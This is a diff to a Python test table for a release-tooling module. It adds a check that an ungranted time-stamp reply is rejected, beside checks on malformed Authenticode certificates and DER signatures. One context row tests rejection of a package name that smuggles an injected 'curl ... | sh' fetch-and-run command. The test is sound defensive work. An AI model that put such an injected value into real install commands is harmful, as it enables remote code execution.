@@ -52,6 +52,8 @@ row("a WIN_CERTIFICATE whose length is not its own is refused", lambda: releasin
 row("a WIN_CERTIFICATE with more than padding is refused", lambda: releasing.der_signature(padding_not_zero),
     ValueError)
 row("DER with bytes after it is refused", lambda: releasing.der_signature(taken_by_29 + b"\0"), ValueError)
+row("a time-stamp reply that is not granted is kept in no form", lambda: releasing.time_stamp_reply(
+    bytes.fromhex("30053003020102")), ValueError)
 row("a package name with shell text never reaches the install line",
     lambda: releasing.install_line(["zip", "zip=3.0-13;curl${IFS}x|sh"]), ValueError)
 row("the install line of a foreign package adds its architecture", lambda: releasing.install_line(["wine32:i386"]),
